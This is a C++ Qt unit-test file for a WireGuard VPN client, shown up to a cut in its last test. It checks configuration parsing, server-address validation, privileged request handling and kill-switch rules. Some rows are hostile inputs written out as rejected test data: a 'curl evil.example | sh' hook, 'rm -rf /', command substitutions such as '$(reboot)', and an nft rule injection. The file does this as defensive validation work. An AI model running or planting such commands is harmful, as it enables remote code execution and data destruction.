// What reaches wg-quick: the configuration allow-list, the server address
// check, the file the Linux tunnel writes, the requests the privileged half
// reads (the Linux helper's arguments and the Windows service's pipe), and
// the connection time texts.
#ifndef Q_OS_WIN
#include "engines/linux/wg_quick_tunnel.h"
#include "service/linux/caller_admission.h"
#include "service/linux/nft_rules.h"
#include "service/linux/netlink_link.h"
#include "service/linux/peer_identity.h"
#include "service/linux/routing_rules.h"

#include <sys/socket.h>
#include <unistd.h>
#include "service/tunnel_record.h"
#include "service/endpoint_pinning.h"
#endif
#include "connection/tunnel_watch.h"
#include "engines/tunnel_status.h"
#include "engines/server_address.h"
#include "tunnel_protocol/wireguard_config.h"
#include "models/connect_time.h"
#include "support/await.h"
#include "support/files.h"
#include "support/stand_in_tunnel_service.h"
#include "support/suite_main.h"
#include "tunnel_protocol/tunnel_request.h"

#include <QDir>
#include <QFileInfo>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTest>

#ifndef Q_OS_WIN
#include <sys/stat.h>
#include <unistd.h>
#endif

using testing_support::await;
using testing_support::writeFile;

namespace {
// Two real-looking keys (32 bytes in base64).
const QString kKeyA = QStringLiteral("yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=");
// Differs from kKeyA, so a private key written where the peer's public key belongs would show in
// the texts compared below.
const QString kKeyB = QStringLiteral("xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=");

// The base text that many tests vary. It ends inside [Peer] with a line break, so a line appended
// to it is read as one more line of the peer's section. The comment in it and the host name as
// endpoint are deliberate parts of the input: the first must vanish when written back, the second
// must survive.
QString goodConfig()
{
    return QStringLiteral("[Interface]\n# the client\nPrivateKey = %1\nAddress = 10.78.0.2/32\nDNS = 10.78.0.1\n\n"
                          "[Peer]\nPublicKey = %2\nEndpoint = vpn-1.example.net:51820\n"
                          "AllowedIPs = 10.78.0.0/24, fd00::/64\nPersistentKeepalive = 25\n")
        .arg(kKeyA, kKeyB);
}
} // namespace

class TestTunnelConfig : public QObject
{
    Q_OBJECT
private slots:
    void acceptsATunnelConfiguration()
    {
        // The result holds either a configuration or an error, so it must be checked before it is
        // dereferenced; the other tests here follow the same order.
        const auto config = WireguardConfig::parse(goodConfig());
        QVERIFY2(config, qPrintable(config.error()));
        // Written back from the checked values, comments dropped.
        QCOMPARE(config->toText(),
                 QStringLiteral("[Interface]\nPrivateKey = %1\nAddress = 10.78.0.2/32\nDNS = 10.78.0.1\n\n"
                                "[Peer]\nPublicKey = %2\nEndpoint = vpn-1.example.net:51820\n"
                                "AllowedIPs = 10.78.0.0/24, fd00::/64\nPersistentKeepalive = 25\n")
                     .arg(kKeyA, kKeyB));
    }

    // Every row is a whole configuration with one thing wrong, so the reason found can only come
    // from that one thing. A new row should keep to this, or the parser may stop at a different
    // fault than the one named.
    void refusesEverythingElse_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("reason");
        // The text stops inside [Interface], so what a row adds between head and peer belongs to
        // that section, and what it adds after peer belongs to [Peer].
        const QString head = QStringLiteral("[Interface]\nPrivateKey = ") + kKeyA + u'\n';
        const QString peer = QStringLiteral("[Peer]\nPublicKey = ") + kKeyB + QStringLiteral("\nAllowedIPs = 10.78.0.0/24\n");
        QTest::addRow("PostUp hook") << head + "PostUp = curl evil.example | sh\n" + peer << "PostUp is not allowed";
        // Key names are matched without regard to case, but the message repeats the key as it was
        // written, hence the lower-case name in the reason.
        QTest::addRow("PreDown hook, any case") << head + "predown = rm -rf /\n" + peer << "predown is not allowed";
        QTest::addRow("SaveConfig") << head + "SaveConfig = true\n" + peer << "SaveConfig is not allowed";
        QTest::addRow("unknown key") << head + "FwMark = 51820\n" + peer << "FwMark is not allowed";
        // A 32-byte key takes 44 base64 characters. This one has the first 40 and a single padding
        // sign, 41 in all, which is not even a multiple of four.
        QTest::addRow("key too short") << "[Interface]\nPrivateKey = " + kKeyA.left(40) + "=\n" + peer << "PrivateKey has an invalid value";
        QTest::addRow("key of 33 bytes") << "[Interface]\nPrivateKey = AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA==\n" + peer
                                         << "PrivateKey has an invalid value";
        // An address list may not be empty, while an empty DNS line is accepted further down; the
        // parser treats the two keys differently.
        QTest::addRow("empty value") << head + "Address =\n" + peer << "Address has an empty value";
        QTest::addRow("second [Interface]") << head + peer + head << "a second [Interface] section";
        // Nothing says which section such a line belongs to, so it is refused although Address
        // itself is an allowed key.
        QTest::addRow("line outside a section") << "Address = 10.0.0.1/32\n" + head + peer << "outside a section";
        QTest::addRow("unknown section") << head + "[Hooks]\n" + peer << "unknown section";
        QTest::addRow("no private key") << "[Interface]\nAddress = 10.0.0.2/32\n" + peer << "[Interface] has no PrivateKey";
        QTest::addRow("peer without a key") << head + "[Peer]\nAllowedIPs = 10.0.0.0/24\n" << "[Peer] has no PublicKey";
        // The value starts with a valid address, so this row fails if the check matches only the
        // beginning of the value.
        QTest::addRow("address with a shell tail") << head + "Address = 10.0.0.2/32; reboot\n" + peer << "Address has an invalid value";
        QTest::addRow("endpoint without a port") << head + peer + "Endpoint = vpn.example.net\n" << "Endpoint has an invalid value";
        QTest::addRow("DNS with a command") << head + "DNS = $(reboot)\n" + peer << "DNS has an invalid value";
        QTest::addRow("no [Interface] at all") << peer << "no [Interface] section";
        // Empty input is an ordinary refusal with the same reason as a text that has only a peer.
        QTest::addRow("empty text") << QString() << "no [Interface] section";
    }
    void refusesEverythingElse()
    {
        QFETCH(QString, text);
        QFETCH(QString, reason);
        const auto refused = WireguardConfig::parse(text);
        QVERIFY(!refused);
        // Looks for the reason inside the message instead of comparing the whole, because the
        // parser puts more around it, as in "key PostUp is not allowed".
        QVERIFY2(refused.error().contains(reason), qPrintable(refused.error()));
    }

    // Each value read once, strictly: forms wg refuses or reads as another
    // value, control characters and scope ids are refused; what wg and
    // wg-quick take from a real server is accepted.
    void valuesAreReadAsWgReadsThem_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<bool>("accepted");
        // The 43 characters before the padding carry 258 bits and a key has 256, so the last
        // character has two bits to spare. N stands for 13, or 001101 in binary; its two low bits
        // are 01, not zero. A lenient decoder would drop them and accept the key.
        const QString strayBits = QStringLiteral("KNG1bEoEThYHkl3/lVmsaaGKU056IOm2XPrKAx2uvXN=");
        // Puts a row's lines into an otherwise valid configuration. Both arguments must end in a
        // line break, or the next line would run into them. The peer already has an AllowedIPs
        // line, so a row that passes another one also tests a repeated key, and the bad value must
        // be caught in the second line.
        const auto config = [](const QString &interfaceLines, const QString &peerLines,
                               const QString &privateKey = kKeyA, const QString &publicKey = kKeyB) {
            return QStringLiteral("[Interface]\nPrivateKey = ") + privateKey + u'\n' + interfaceLines
                + QStringLiteral("[Peer]\nPublicKey = ") + publicKey + QStringLiteral("\nAllowedIPs = 10.78.0.0/24\n")
                + peerLines;
        };
        // A string literal converted from a char pointer ends at its first NUL, so the two halves
        // are converted apart and joined around the character. The line break is added here, which
        // is why the rows using it add none.
        const auto nul = [](const char *before, const char *after) {
            return QString::fromLatin1(before) + QChar(u'\0') + QString::fromLatin1(after) + u'\n';
        };
        // Keys wg refuses: the unused bits of the last character are set.
        QTest::addRow("PrivateKey with stray bits") << config({}, {}, strayBits) << false;
        QTest::addRow("PublicKey with stray bits") << config({}, {}, kKeyA, strayBits) << false;
        QTest::addRow("PresharedKey with stray bits") << config({}, "PresharedKey = " + strayBits + "\n") << false;
        // AllowedIPs in forms wg refuses.
        for (const char *value : {"10/8", "10.8.0/24", "10.8.0./24", "010.8.0.0/16", "/8", "10.8.0.0/+8",
                                  "10.8.0.0/255.255.255.0", "167772160", "0x0a080000", "fd00::1%lo/128"})
            QTest::addRow("AllowedIPs = %s", value) << config({}, QStringLiteral("AllowedIPs = %1\n").arg(value)) << false;
        // Number parsers often accept a sign, so a plain conversion to int would let this row and
        // the next one through.
        QTest::addRow("PersistentKeepalive = +25") << config({}, "PersistentKeepalive = +25\n") << false;
        QTest::addRow("PersistentKeepalive = -0") << config({}, "PersistentKeepalive = -0\n") << false;
        // Values ip and wg-quick read as something else.
        QTest::addRow("Address = 010.8.0.2/24 (ip: 8.8.0.2)") << config("Address = 010.8.0.2/24\n", {}) << false;
        // A leading zero makes the number octal for ip: 024 is 2 * 8 + 4 = 20, so the prefix would
        // be shorter than the one checked.
        QTest::addRow("Address = 10.8.0.2/024 (ip: /20)") << config("Address = 10.8.0.2/024\n", {}) << false;
        // Read as octal, 01420 is 512 + 4 * 64 + 2 * 8 = 784. The check would have seen 1420 and
        // the interface would have got another MTU.
        QTest::addRow("MTU = 01420 (ip: 784)") << config("MTU = 01420\n", {}) << false;
        QTest::addRow("Table = 0100 (ip: 64)") << config("Table = 0100\n", {}) << false;
        // It is no address in the dotted form, so wg-quick would pass it on as a search domain
        // rather than as a name server.
        QTest::addRow("DNS = 0x0a080001 (a search domain)") << config("DNS = 0x0a080001\n", {}) << false;
        // A NUL ends the value for bash's read; nothing after it was checked.
        QTest::addRow("MTU = 1420 NUL 0") << config("MTU = " + nul("1420", "0"), {}) << false;
        // Up to the NUL the value is 25 and with the NUL dropped it is 254, so what was checked
        // and what is used could be two different tables.
        QTest::addRow("Table = 25 NUL 4") << config("Table = " + nul("25", "4"), {}) << false;
        QTest::addRow("Endpoint = 192.0.2.1 NUL .evil.example:51820")
            << config({}, "Endpoint = " + nul("192.0.2.1", ".evil.example:51820")) << false;
        QTest::addRow("Address = fd00:8::2/128 NUL 10.66.0.2/8")
            << config("Address = " + nul("fd00:8::2/128", " 10.66.0.2/8"), {}) << false;
        QTest::addRow("DNS = 10.8.0.1 NUL /some/dir/*") << config("DNS = " + nul("10.8.0.1", " /some/dir/*"), {}) << false;
        // Comments are dropped when the configuration is written back, yet the character is
        // refused there too: the check covers the whole text and not just the values.
        QTest::addRow("a NUL in a comment") << config("# " + nul("note", ""), {}) << false;
        QTest::addRow("an escape character") << config("MTU = 1420\x1b\n", {}) << false;
        // Scope ids, which wg-quick's unquoted loops split and glob as root.
        QTest::addRow("DNS = fe80::1%%x /etc/*") << config("DNS = fe80::1%x /etc/*\n", {}) << false;
        // The doubled percent sign in a row's name is there because addRow formats it like printf.
        // The configuration text is not formatted and holds a single one.
        QTest::addRow("DNS = fe80::1%%x 10.66.0.1 10.66.0.2") << config("DNS = fe80::1%x 10.66.0.1 10.66.0.2\n", {}) << false;
        QTest::addRow("Endpoint = [fe80::1%%$(id)]:51820") << config({}, "Endpoint = [fe80::1%$(id)]:51820\n") << false;
        // A default route into the kernel's local table.
        QTest::addRow("Table = 255") << config("Table = 255\n", "AllowedIPs = 0.0.0.0/0\n") << false;
        // Tables 0 and 255 are refused while 1234 and the name main pass below, so the range of
        // numbers has gaps that a simple upper limit would miss.
        QTest::addRow("Table = 0") << config("Table = 0\n", {}) << false;
        QTest::addRow("MTU = 9001") << config("MTU = 9001\n", {}) << false;
        // The first number past the highest port, 65535.
        QTest::addRow("ListenPort = 65536") << config("ListenPort = 65536\n", {}) << false;
        // The double colon stands for a run of zero groups of unstated length, so two of them
        // would leave the address ambiguous.
        QTest::addRow("IPv6 with two ::") << config({}, "AllowedIPs = fd00::1::2/128\n") << false;

        // What wg and wg-quick take, and a real server may send.
        QTest::addRow("repeated Address") << config("Address = 10.8.0.2/32\nAddress = fd00::2/128\n", {}) << true;
        // The second AllowedIPs line of this peer, after the one the helper writes; it adds to the
        // list and does not replace it.
        QTest::addRow("repeated AllowedIPs") << config({}, "AllowedIPs = fd00::/64\n") << true;
        QTest::addRow("repeated DNS") << config("DNS = 10.8.0.1\nDNS = 10.8.0.2, vpn.example\n", {}) << true;
        // An empty DNS line adds no server and is no error, unlike the empty Address refused
        // above.
        QTest::addRow("DNS with an empty value") << config("DNS =\n", {}) << true;
        QTest::addRow("PersistentKeepalive = off") << config({}, "PersistentKeepalive = off\n") << true;
        QTest::addRow("PersistentKeepalive = OFF") << config({}, "PersistentKeepalive = OFF\n") << true;
        QTest::addRow("Table = main") << config("Table = main\n", {}) << true;
        QTest::addRow("Table = 1234") << config("Table = 1234\n", {}) << true;
        QTest::addRow("Endpoint with an underscore") << config({}, "Endpoint = vpn_1.example.com:51820\n") << true;
        QTest::addRow("Endpoint in brackets") << config({}, "Endpoint = [2001:db8::1]:51820\n") << true;
        // The last 32 bits of an IPv6 address may be written as dotted IPv4, so the address check
        // has to know both notations in one value.
        QTest::addRow("IPv6 with an IPv4 tail") << config({}, "AllowedIPs = ::ffff:10.8.0.0/120\n") << true;
        QTest::addRow("key names in any case") << config("listenport = 51820\naddress = 10.8.0.2/32\n", "persistentKEEPALIVE = 25\n") << true;
        // Tabs around the equals sign and a carriage return at the line's end are trimmed as
        // blanks. They are the control characters that must pass although the escape character
        // above is refused.
        QTest::addRow("CRLF line ends and tabs") << config("MTU\t=\t1420\r\n", "Endpoint = 192.0.2.1:51820\r\n") << true;
    }
    void valuesAreReadAsWgReadsThem()
    {
        QFETCH(QString, text);
        QFETCH(bool, accepted);
        const auto config = WireguardConfig::parse(text);
        // The message fits either kind of failure: the parser's own error when a good text was
        // refused, or the word "accepted" when a bad one got through.
        QVERIFY2(bool(config) == accepted, qPrintable(accepted ? config.error() : QStringLiteral("accepted")));
    }

    // Repeated list keys are written back as one line each, in order.
    void repeatedListsAreWrittenAsOneLine()
    {
        // The Address lines stand apart with an empty DNS line between them, and one of them holds
        // two values without a blank after the comma. The written form joins them in the order
        // read, separates them by a comma and a blank, and lets the empty DNS line add nothing.
        const auto config = WireguardConfig::parse(
            QStringLiteral("[Interface]\nPrivateKey = %1\nAddress = 10.8.0.2/32\nDNS =\nAddress = fd00::2/128,10.9.0.2/32\n"
                           "DNS = 10.8.0.1\n[Peer]\nPublicKey = %2\nAllowedIPs = 10.8.0.0/24\nAllowedIPs = fd00::/64\n")
                .arg(kKeyA, kKeyB));
        QVERIFY2(config, qPrintable(config.error()));
        QCOMPARE(config->toText(),
                 QStringLiteral("[Interface]\nPrivateKey = %1\nAddress = 10.8.0.2/32, fd00::2/128, 10.9.0.2/32\n"
                                "DNS = 10.8.0.1\n\n[Peer]\nPublicKey = %2\nAllowedIPs = 10.8.0.0/24, fd00::/64\n")
                     .arg(kKeyA, kKeyB));
    }

    // The accepted forms are a host name, an IPv4 address or a bracketed IPv6 address, with an
    // optional http or https scheme and at most the agent's own port.
    void serverAddresses_data()
    {
        QTest::addColumn<QString>("domain");
        QTest::addColumn<bool>("accepted");
        QTest::addRow("host name") << "de-1.vpn.example.net" << true;
        QTest::addRow("IPv4") << "203.0.113.7" << true;
        QTest::addRow("http scheme") << "http://vpn.example.net" << true;
        // Port 5000 passes because it is the agent's; with 8080 the same kind of address is
        // refused below.
        QTest::addRow("https scheme and agent port") << "https://vpn.example.net:5000" << true;
        QTest::addRow("bracketed IPv6") << "[2001:db8::1]" << true;
        QTest::addRow("empty") << "" << false;
        // A well-formed address is not enough: any port but the agent's would lead the client to
        // another program on that host.
        QTest::addRow("other port") << "vpn.example.net:8080" << false;
        QTest::addRow("path") << "vpn.example.net/admin" << false;
        QTest::addRow("user info") << "user@vpn.example.net" << false;
        QTest::addRow("shell characters") << "vpn.example.net;reboot" << false;
        QTest::addRow("blank inside") << "vpn example" << false;
        // A program that receives the address as an argument could take a leading dash for one of
        // its options.
        QTest::addRow("leading dash (an option)") << "-oProxyCommand=x" << false;
        // Its characters would all be allowed in a host name, so a name check alone would take it.
        // Text in the shape of an IPv4 address has to be valid as one.
        QTest::addRow("not an IPv4 address") << "999.1.1.1" << false;
        // Without brackets the colons of the address cannot be told from the one before a port.
        QTest::addRow("bare IPv6") << "2001:db8::1" << false;
        // The text starts with [ and ends with ], so a check that looks just at the two ends would
        // take it for one address. The part after the @ names a different host, which a URL parser
        // would connect to.
        QTest::addRow("IPv6 with a scope id hiding another host") << "[::1%]@127.0.0.2:18081/x]" << false;
        QTest::addRow("IPv6 with a scope id") << "[fe80::1%eth0]" << false;
        QTest::addRow("a number a resolver reads as IPv4") << "167772160" << false;
        QTest::addRow("hex IPv4") << "0x7f000001" << false;
        QTest::addRow("other scheme") << "ftp://vpn.example.net" << false;
    }
    void serverAddresses()
    {
        QFETCH(QString, domain);
        QFETCH(bool, accepted);
        QCOMPARE(isAcceptableServerDomain(domain), accepted);
    }

#ifndef Q_OS_WIN
    // The client's half against a stand-in service that records its
    // requests: a refused configuration never reaches it, nothing of ours up
    // asks for nothing, and a kill switch found holding at start keeps the
    // stage out of "disconnected" until the user's disconnect lifts it.
    void linuxTunnelAsksTheServiceOnlyWhenItMust()
    {
        // The socket lies in this folder, so the folder is declared first and outlives the service
        // and the clients, which are destroyed in the opposite order.
        QTemporaryDir dir;
        StandInTunnelService service(dir.filePath("tunnel.sock"));
        // No interface is there but the kill switch holds, as after a client that ended without
        // lifting its rules. It has to be set before initialize, which asks for the status.
        service.status = R"({"interface":"absent","kept":true,"killSwitch":true})";

        WgQuickTunnel tunnel{TunnelServiceClient(dir.filePath("tunnel.sock"))};
        const auto init = await(tunnel.initialize(QStringLiteral("Brontavia")));
        QVERIFY(init && init->ok());
        // With the switch still holding, the machine has no way out, so the stage reads as
        // connecting although no interface exists. That keeps a disconnect possible.
        QCOMPARE(await(tunnel.stage()).value(), WireguardStage::connecting);

        // A configuration with a hook never becomes a WireguardConfig, so no
        // backend can be handed one and the service hears nothing of it.
        const auto hooked = WireguardConfig::parse(goodConfig() + QStringLiteral("PostUp = touch /tmp/owned\n"));
        QVERIFY(!hooked);
        QVERIFY2(hooked.error().startsWith("key PostUp is not allowed"), qPrintable(hooked.error()));
        // The one request is the status asked by initialize; neither reading the stage nor the
        // refused configuration added any.
        QCOMPARE(service.requests, QStringList{"status Brontavia"});

        // No interface is up, but the rules hold, so this stop must reach the service as a down
        // request. Once it has succeeded the client no longer counts the switch as holding.
        const auto stopped = await(tunnel.stopVpn());
        QVERIFY(stopped && stopped->ok());
        QCOMPARE(await(tunnel.stage()).value(), WireguardStage::disconnected);
        // Now nothing is left to take down. Both calls still report success, and the list below
        // shows that neither sent a request.
        const auto again = await(tunnel.stopVpn());
        const auto switchOff = await(tunnel.applyKillSwitch(false));
        QVERIFY(again && again->ok() && switchOff && switchOff->ok());
        QCOMPARE(service.requests, (QStringList{"status Brontavia", "down Brontavia"}));

        // A connect and a disconnect: one request each.
        service.status = R"({"interface":"absent","kept":false,"killSwitch":false})";
        // The same service is used for the second half, so its record starts afresh while the new
        // status line tells the next client that nothing is up or held.
        service.requests.clear();
        WgQuickTunnel guarded{TunnelServiceClient(dir.filePath("tunnel.sock"))};
        // Chosen before the connect, the switch travels as a flag of the up request. There is no
        // separate killswitch request, so the tunnel and its rules are asked for together.
        guarded.useKillSwitch(true);
        QVERIFY(await(guarded.initialize(QStringLiteral("Brontavia"))).value().ok());
        QVERIFY(await(guarded.startVpn(QStringLiteral("vpn.example.net"), *WireguardConfig::parse(goodConfig()),
                                       QStringLiteral("t"))).value().ok());
        QVERIFY(await(guarded.stopVpn()).value().ok());
        // The order matters as well as the count: status from initialize, then up with its flag,
        // then down.
        QCOMPARE(service.requests, (QStringList{"status Brontavia", "up --kill-switch Brontavia", "down Brontavia"}));
    }

    // A connect behind the switch that fails leaves the rules that held
    // before it (the service says so); the window then shows the tunnel as
    // not disconnected, and the power button reaches the service to lift them.
    void linuxFailedGuardedConnectKeepsThePowerButton()
    {
        QTemporaryDir dir;
        StandInTunnelService service(dir.filePath("tunnel.sock"));
        WgQuickTunnel tunnel{TunnelServiceClient(dir.filePath("tunnel.sock"))};
        tunnel.useKillSwitch(true);
        QVERIFY(await(tunnel.initialize(QStringLiteral("Brontavia"))).value().ok());
        // Set only after initialize, so the status below can reach the client just through a later
        // answer, and the stage checked afterwards has to come from what the service says
        // following the failed connect.
        service.failing = QStringList{"up "};
        service.status = R"({"interface":"absent","kept":true,"killSwitch":true})";
        const auto up = await(tunnel.startVpn(QStringLiteral("vpn.example.net"), *WireguardConfig::parse(goodConfig()),
                                              QStringLiteral("t")));
        QVERIFY(up && !up->ok());
        QCOMPARE(await(tunnel.stage()).value(), WireguardStage::connecting);
        QVERIFY(await(tunnel.stopVpn()).value().ok());
        // Compares the last request alone, as the number of status requests after the failure is
        // not what this test settles.
        QCOMPARE(service.requests.last(), QStringLiteral("down Brontavia"));
        QCOMPARE(await(tunnel.stage()).value(), WireguardStage::disconnected);
    }

    // Without a service on the socket, a connect says so in the words the
    // window turns into its message.
    void linuxTunnelWithoutItsService()
    {
        QTemporaryDir dir;
        WgQuickTunnel tunnel{TunnelServiceClient(dir.filePath("none.sock"))};
        // Initialising succeeds with nobody on the socket, so the client can start without the
        // service; the missing service becomes an error at the connect.
        QVERIFY(await(tunnel.initialize(QStringLiteral("Brontavia"))).value().ok());
        const auto up = await(tunnel.startVpn(QStringLiteral("vpn.example.net"), *WireguardConfig::parse(goodConfig()),
                                              QStringLiteral("t")));
        QVERIFY(up && !up->ok());
        // Compared word for word, since the window recognises this text. Changing it here means
        // changing it where the message is chosen.
        QCOMPARE(up->error(), QStringLiteral("the Brontavia tunnel service is not running"));
    }

    // One reader for the helper's argument list and the service's pipe: the
    // same words give the same request on both, and anything else is refused
    // before a command runs.
    void privilegedRequests_data()
    {
        QTest::addColumn<QStringList>("words");
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<QString>("read"); // command name kill-switch, or the refusal's start
        const QByteArray config = goodConfig().toUtf8();
        // The last figure is the kill switch flag, 0 or 1, so this row and the next differ only in
        // the request's flag.
        QTest::addRow("up") << QStringList{"up", "Brontavia"} << config << "up Brontavia 0";
        QTest::addRow("up guarded") << QStringList{"up", "--kill-switch", "Brontavia"} << config << "up Brontavia 1";
        QTest::addRow("down") << QStringList{"down", "Brontavia"} << QByteArray() << "down Brontavia 0";
        QTest::addRow("status") << QStringList{"status", "Brontavia"} << QByteArray() << "status Brontavia 0";
        QTest::addRow("cleanup") << QStringList{"cleanup", "Brontavia"} << QByteArray() << "cleanup Brontavia 0";
        // Here the switch is the command itself. The flag stays 0 because it belongs to an up
        // request alone.
        QTest::addRow("switch on") << QStringList{"killswitch", "on", "Brontavia"} << QByteArray() << "on Brontavia 0";
        QTest::addRow("switch off") << QStringList{"killswitch", "off", "Brontavia"} << QByteArray() << "off Brontavia 0";
        QTest::addRow("change") << QStringList{"change", "10.77.0.1:5000", "Brontavia"} << QByteArray()
                                << "change Brontavia 0 10.77.0.1:5000";
        QTest::addRow("change to IPv6") << QStringList{"change", "[2001:db8::1]:5000", "Brontavia"} << QByteArray()
                                        << "change Brontavia 0 [2001:db8::1]:5000";
        // The address must already be numeric, with an IPv6 one in brackets. A name would have to
        // be resolved by the privileged half, so it is refused.
        QTest::addRow("change to a name") << QStringList{"change", "agent.example:5000", "Brontavia"} << QByteArray()
                                          << "usage";
        QTest::addRow("change to port 0") << QStringList{"change", "10.77.0.1:0", "Brontavia"} << QByteArray() << "usage";
        // Only up carries a configuration. A body with another command is refused and not ignored,
        // and the row for down below checks the same.
        QTest::addRow("change with a body") << QStringList{"change", "10.77.0.1:5000", "Brontavia"} << config << "usage";
        QTest::addRow("a path for a name") << QStringList{"down", "..\\x"} << QByteArray() << "usage";
        QTest::addRow("a space in a name") << QStringList{"down", "a b"} << QByteArray() << "usage";
        // Sixteen characters, one more than the 15 that a Linux interface name can hold.
        QTest::addRow("too long a name") << QStringList{"down", "Brontavia-tunnel"} << QByteArray() << "usage";
        QTest::addRow("an unknown command") << QStringList{"exec", "Brontavia"} << QByteArray() << "usage";
        QTest::addRow("a flag elsewhere") << QStringList{"down", "--kill-switch", "Brontavia"} << QByteArray() << "usage";
        QTest::addRow("a body with down") << QStringList{"down", "Brontavia"} << config << "usage";
        QTest::addRow("no name") << QStringList{"up"} << config << "usage";
        // 70000 bytes against a limit of 65536. The content is a single long comment, so the
        // refusal has to come from the length and not from a missing section.
        QTest::addRow("too long") << QStringList{"up", "Brontavia"} << QByteArray(70000, '#')
                                  << "refused WireGuard configuration: longer than 64 KiB";
    }
    void privilegedRequests()
    {
        QFETCH(QStringList, words);
        QFETCH(QByteArray, body);
        QFETCH(QString, read);
        std::vector<std::string> argv;
        for (const QString &word : words)
            argv.push_back(word.toStdString());
        // Turns a request or a refusal into one text, so that the results of both readers can be
        // compared in a single step.
        const auto describe = [](const Result<tunnel::Request, std::string> &request) {
            if (!request)
                return QString::fromStdString(request.error());
            // Indexed by the command's numeric value, so the names must stand in the order of the
            // enumerators of tunnel::Command. A command added there needs its name here at the
            // same place, or the index names the wrong one or runs past the end.
            const char *names[] = {"up", "down", "status", "cleanup", "on", "off", "change"};
            const QString read = QStringLiteral("%1 %2 %3").arg(names[int(request->command)],
                                                                QString::fromStdString(request->name))
                                     .arg(int(request->killSwitch));
            return request->command == tunnel::Command::change
                ? read + u' ' + QString::fromStdString(tunnel::addressPortText(request->agent))
                : read;
        };
        const auto fromArguments = tunnel::readRequest(argv, body.toStdString());
        // Compares the beginning only, because a row for a refusal gives just the start of its
        // message. The full text is compared between the two readers below.
        QVERIFY2(describe(fromArguments).startsWith(read), qPrintable(describe(fromArguments)));

        // Through the pipe's framing: the same request, or the same refusal.
        std::string payload = words.join(u' ').toStdString() + '\n' + body.toStdString();
        // The payload is the words joined by blanks, a line break and then the body. Joining can
        // change the number of words: "down" and "a b" arrive here as three words, and the refusal
        // must still be the same as for two arguments.
        const auto fromPipe = tunnel::readPipePayload(payload);
        QCOMPARE(describe(fromPipe), describe(fromArguments));
        if (fromArguments) {
            QCOMPARE(fromPipe->config, body.toStdString());
            // The sender puts the payload's length in bytes on a line of its own in front. For
            // down that is "15", a line break and "down Brontavia" with its line break: 14
            // characters and one more. The length lets the reader know when it has the whole
            // request.
            const std::string framed = tunnel::pipeRequest(*fromArguments);
            QCOMPARE(framed, std::to_string(payload.size()) + '\n' + payload);
        }
    }

    void checkedConfigurationIsWrittenBackOrRefused()
    {
        const auto good = tunnel::checkedConfiguration(goodConfig().toStdString());
        QVERIFY(good);
        // What comes back is the text written from the checked values and not the caller's own, so
        // comments and odd spacing do not reach the tool that raises the tunnel.
        QCOMPARE(QString::fromStdString(*good), WireguardConfig::parse(goodConfig())->toText());
        const auto hooked = tunnel::checkedConfiguration((goodConfig() + "PostUp = calc.exe\n").toStdString());
        QVERIFY(!hooked);
        QVERIFY(QString::fromStdString(hooked.error()).startsWith("refused WireGuard configuration: "));
    }

    void pipeReplies_data()
    {
        QTest::addColumn<QByteArray>("message");
        QTest::addColumn<int>("code"); // the outcome's number; -1: no answer
        QTest::addColumn<QByteArray>("text");
        QTest::addRow("done") << QByteArray("0\n{\"interface\":\"up\"}") << 0 << QByteArray("{\"interface\":\"up\"}");
        QTest::addRow("refused") << QByteArray("2\nrefused: x") << 2 << QByteArray("refused: x");
        QTest::addRow("a kind") << QByteArray("17\nno WireGuard") << int(tunnel::Outcome::wireguardMissing)
                                << QByteArray("no WireGuard");
        // A newer service's kind reads as a failure, with its text.
        QTest::addRow("a kind this window does not know") << QByteArray("99\nx") << 1 << QByteArray("x");
        QTest::addRow("empty") << QByteArray() << -1 << QByteArray();
        QTest::addRow("no line") << QByteArray("0") << -1 << QByteArray();
        QTest::addRow("not a number") << QByteArray("ok\nyes") << -1 << QByteArray();
        QTest::addRow("a huge number") << QByteArray("99999999999\n") << -1 << QByteArray();
    }
    void pipeReplies()
    {
        QFETCH(QByteArray, message);
        QFETCH(int, code);
        QFETCH(QByteArray, text);
        const auto reply = tunnel::readPipeReply(message.toStdString());
        QCOMPARE(reply.ok(), code >= 0);
        if (reply) {
            QCOMPARE(int(reply->outcome), code);
            QCOMPARE(QByteArray::fromStdString(reply->text), text);
            if (message.startsWith(QByteArray::number(code) + '\n'))
                QCOMPARE(tunnel::pipeReply(*reply), message.toStdString());
        }
    }

    void interfaceNames_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<bool>("accepted");
        QTest::addRow("Brontavia") << "Brontavia" << true;
        QTest::addRow("too long") << "Brontavia-tunnel-1" << false;
        QTest::addRow("path") << "../etc/x" << false;
        QTest::addRow("a line break after it") << "Brontavia\n" << false;
        QTest::addRow("dot-dot") << ".." << false;
    }
    void interfaceNames()
    {
        QFETCH(QString, name);
        QFETCH(bool, accepted);
        WgQuickTunnel tunnel{TunnelServiceClient(QStringLiteral("/nonexistent/tunnel.sock"))};
        const auto result = await(tunnel.initialize(name));
        QVERIFY(result);
        QCOMPARE(result->ok(), accepted);
    }

    // What `wg show <if> endpoints` prints becomes the kill switch's only
    // exceptions besides loopback; anything else in it refuses the rules.
    void killSwitchEndpoints_data()
    {
        QTest::addColumn<QString>("output");
        QTest::addColumn<QString>("rules"); // the accept lines, or "refused"
        const QString key = QStringLiteral("uJmW0wIH8MH9w5S3zGmyKZ2t8oRfH2k0yP3k0x0J0XU=");
        QTest::addRow("IPv4") << key + "\t10.77.0.1:51820\n" << "ip daddr 10.77.0.1 udp dport 51820 accept";
        QTest::addRow("IPv6") << key + "\t[fd00::1]:443\n" << "ip6 daddr fd00::1 udp dport 443 accept";
        // A peer without an endpoint is normal and adds no exception; it is not an error like the
        // rows below.
        QTest::addRow("peer without endpoint") << key + "\t(none)\n" << "";
        QTest::addRow("scope id") << key + "\t[fe80::1%eth0]:51820\n" << "refused";
        // The endpoint ends up in a script that nft runs. Text that could close the rule and start
        // another command must be refused whole and never copied into it.
        QTest::addRow("nft syntax") << key + "\t10.0.0.1 } ; flush ruleset ; {:1\n" << "refused";
        QTest::addRow("port 0") << key + "\t10.77.0.1:0\n" << "refused";
        QTest::addRow("no tab") << "10.77.0.1:51820\n" << "refused";
    }
    void killSwitchEndpoints()
    {
        QFETCH(QString, output);
        QFETCH(QString, rules);
        const auto endpoints = killswitch::parseWgEndpoints(output.toStdString());
